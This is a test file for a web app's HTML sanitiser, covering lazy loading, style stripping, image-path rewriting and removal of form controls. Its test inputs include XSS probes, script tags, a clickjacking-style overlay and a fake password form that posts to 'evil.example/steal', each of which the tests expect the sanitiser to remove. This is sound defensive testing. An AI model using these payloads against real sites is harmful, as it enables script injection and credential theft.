import '../testing/node_name_shim';
import { describe, expect, it, vi } from 'vitest';
import type * as Sanitize from './sanitize';
import type * as Transport from './transport';
import { SITE } from '../ground/build_settings';

/** Fresh modules, so the sanitiser starts unloaded (the shim above loaded the first copy). */
async function fresh(): Promise<{ sanitize: typeof Sanitize; transport: typeof Transport }> {
  // Both modules are imported after the same reset, so `transport` loads the sanitiser into the
  // very copy of `sanitize` that the test holds.
  vi.resetModules();
  return { sanitize: await import('./sanitize'), transport: await import('./transport') };
}

const replying = (text: string): Transport.Transport => ({
  fetch: () => Promise.resolve(new Response(text)),
  setTimeout: (fn, ms) => setTimeout(fn, ms),
  clearTimeout: (h) => clearTimeout(h),
});

/**
 * Shows which state the sanitiser is in: it comes out as `x` before loading, and as `<b>x</b><img
 * src="a">` afterwards.
 */
const MARKED = '<b>x</b><img src=a onerror="alert(1)">';

describe('loading the sanitiser', () => {
  it('leaves a text without markup as it is, entities included, without loading', async () => {
    const { sanitize } = await fresh();
    expect(sanitize.sanitizeHtml('Pão &amp; vinho > água')).toBe('Pão &amp; vinho > água');
    // Getting only `x` proves that the call above did not load anything. This call itself starts
    // the loading, so it has to come last.
    expect(sanitize.sanitizeHtml(MARKED)).toBe('x');
  });

  it('reduces markup read before loading to escaped text, and sanitises once loaded', async () => {
    const { sanitize } = await fresh();
    // The entities decode to `a<script>` when the text is read, and must be escaped again, or the
    // result would turn into a real tag on insertion.
    expect(sanitize.sanitizeHtml('<i>a</i>&lt;script&gt;')).toBe('a&lt;script&gt;');
    // Joins the load that the call above already started, as `loadSanitizer` hands out one shared
    // promise.
    await sanitize.loadSanitizer();
    expect(sanitize.sanitizeHtml(MARKED)).toBe('<b>x</b><img src="a">');
  });

  // The second payload has no literal "<" in the reply, only its JSON escape, which becomes one
  // after parsing. The check therefore has to look for both forms in the raw text.
  it.each([
    ['a payload with markup', 'json', '{"Body":"<b>x</b>"}', true],
    ['a payload with markup written escaped', 'json', '{"Body":"\\u003Cb>x"}', true],
    ['the comments fragment', 'text', '<div class="c">x</div>', true],
    ['a payload without markup', 'json', '{"Subject":"Pão &amp; vinho"}', false],
  ] as const)('%s: the reply is there with the sanitiser loaded: %s', async (_, form, text, loads) => {
    const { sanitize, transport } = await fresh();
    const reply = await transport.send({ url: 'u', form }, replying(text));
    expect(reply.ok).toBe(true);
    // `send` must not resolve before the load has finished, so the probe is read straight after it
    // without waiting further.
    expect(sanitize.sanitizeHtml(MARKED) === '<b>x</b><img src="a">').toBe(loads);
  });

  it('puts markup into an element once loaded, and only the latest of two puts', async () => {
    const { sanitize } = await fresh();
    const element = document.createElement('div');
    sanitize.insertSanitized(element, '<b>Primeira</b>');
    // Both puts wait for the same load. When it ends, the first finds that the element's pending
    // HTML is no longer its own and leaves the element alone.
    sanitize.insertSanitized(element, '<i>Segunda</i><script>x()</script>');
    // Markup is not inserted in any form while the sanitiser is still loading.
    expect(element.innerHTML).toBe('');
    await vi.waitFor(() => expect(element.innerHTML).toBe('<i>Segunda</i>'));
    await sanitize.loadSanitizer();
    // Looks once more after the load, in case the outdated first put came late and overwrote the
    // second.
    expect(element.innerHTML).toBe('<i>Segunda</i>');
    sanitize.insertSanitized(element, 'Terceira &amp; última');
    // A text without markup goes in at once, so nothing is awaited here.
    expect(element.innerHTML).toBe('Terceira &amp; última');
  });
});

describe('site markup stays inside its box', () => {
  const sanitized = async (html: string): Promise<string> => {
    const { sanitize } = await fresh();
    await sanitize.loadSanitizer();
    return sanitize.sanitizeHtml(html);
  };

  /** The inline style of the first element of sanitised markup, as the parser reads it. */
  const styleOf = async (html: string): Promise<CSSStyleDeclaration> =>
    (
      new DOMParser().parseFromString(await sanitized(html), 'text/html').body
        .firstElementChild as HTMLElement
    ).style;

  // The last column lists what must survive, so a hook that dropped the whole style would fail
  // too. `position: var(--p)` goes because its value is not one of the kept words, whatever the
  // variable holds.
  it.each([
    [
      'a fixed, transparent, high block',
      '<div style="position: fixed; top: 0; z-index: 99999; opacity: 0">x</div>',
      { opacity: '0' },
    ],
    ['a sticky one', '<p style="position: sticky; color: red">x</p>', { color: 'red' }],
    ['a position through a variable', '<p style="--p: fixed; position: var(--p)">x</p>', {}],
    ['stacking alone', '<span style="z-index: 5; font-weight: bold">x</span>', { 'font-weight': 'bold' }],
  ])('%s loses what lifts it out and keeps the rest', async (_, html, kept: Record<string, string>) => {
    const style = await styleOf(html);
    // `getPropertyValue` gives the empty text for a property that is not set.
    expect(style.getPropertyValue('position')).toBe('');
    expect(style.getPropertyValue('z-index')).toBe('');
    for (const [name, value] of Object.entries(kept)) expect(style.getPropertyValue(name)).toBe(value);
  });

  it('drops a style sheet, which would restyle the whole screen', async () => {
    expect(await sanitized('a<style>#menu-btn { display: none }</style><b>b</b>')).toBe('a<b>b</b>');
  });

  it('keeps ordinary formatting, relative and absolute positions included', async () => {
    // Written just as the browser writes a style back, with `0px` and a closing semicolon. The
    // hook replaces the attribute with the parsed `cssText`, so `top: 0` would come back changed
    // and fail the comparison.
    const html =
      '<p style="position: relative; text-align: center; font-weight: bold;">a<span style="position: absolute; top: 0px; left: 0px;">b</span></p>';
    expect(await sanitized(html)).toBe(html);
  });
});

describe('site picture paths', () => {
  // Only a path with a single leading slash is put on the site. `//cdn.example/a.jpg` names
  // another host, and `a.jpg` is relative, so both stay as they are.
  it.each([
    ['/images/emails/a.jpg', `${SITE}/images/emails/a.jpg`],
    ['https://cdn.example/a.jpg', 'https://cdn.example/a.jpg'],
    ['//cdn.example/a.jpg', '//cdn.example/a.jpg'],
    ['a.jpg', 'a.jpg'],
  ])('a picture at %j is asked for at %j', async (src, expected) => {
    const { sanitize } = await fresh();
    await sanitize.loadSanitizer();
    const img = new DOMParser()
      .parseFromString(sanitize.sanitizeHtml(`<img src="${src}" alt="">`), 'text/html')
      .querySelector('img')!;
    expect(img.getAttribute('src')).toBe(expected);
  });

  it('resolves each candidate of a srcset, keeping its descriptor', async () => {
    const { sanitize } = await fresh();
    await sanitize.loadSanitizer();
    // The last candidate follows its comma without a space, and the one before it is a full
    // address that must stay. The `source` has a `srcset` but no `src`, so each attribute is
    // handled on its own.
    const html = sanitize.sanitizeHtml(
      '<picture><source srcset="/images/b.webp 2x"><img src="/images/a.jpg" srcset="/images/a.jpg 320w, https://cdn.example/a.jpg 640w,/images/c.jpg 1x"></picture>',
    );
    const doc = new DOMParser().parseFromString(html, 'text/html');
    expect(doc.querySelector('source')!.getAttribute('srcset')).toBe(`${SITE}/images/b.webp 2x`);
    expect(doc.querySelector('img')!.getAttribute('srcset')).toBe(
      `${SITE}/images/a.jpg 320w, https://cdn.example/a.jpg 640w,${SITE}/images/c.jpg 1x`,
    );
  });
});

describe('site markup cannot steer the app`s own controls', () => {
  const sanitized = async (html: string): Promise<string> => {
    const { sanitize } = await fresh();
    await sanitize.loadSanitizer();
    return sanitize.sanitizeHtml(html);
  };

  it.each([
    [
      'a preset mark of a link already rewritten to open outside',
      '<a href="tel:+5511999999999" data-link="external">Ligue</a>',
      '<a href="tel:+5511999999999">Ligue</a>',
    ],
    [
      'a preset mark of a link that opens outside',
      '<a href="sms:+5511999999999" data-external="">SMS</a>',
      '<a href="sms:+5511999999999">SMS</a>',
    ],
    [
      'a form posting elsewhere, with its controls',
      '<form action="https://evil.example/steal" method="post"><p>Senha:</p><input name="senha" type="password"><button formaction="https://evil.example/x">Entrar</button></form>',
      '<p>Senha:</p>Entrar',
    ],
    [
      'loose controls',
      '<textarea>a</textarea><select><option>b</option></select><input type="image" src="x.png"><output>c</output>',
      'abc',
    ],
  ])('%s goes', async (_name, html, expected) => {
    expect(await sanitized(html)).toBe(expected);
  });

  it('keeps the markers the site is meant to send', async () => {
    const html =
      '<a href="#" data-action="like" data-emailid="5">Curtir</a><a href="#" data-action="app_share" data-medium="corpo">App</a><a href="#" data-toggle="modal" data-target="#modal-settings">Avisos</a>';
    expect(await sanitized(html)).toBe(html);
  });
});
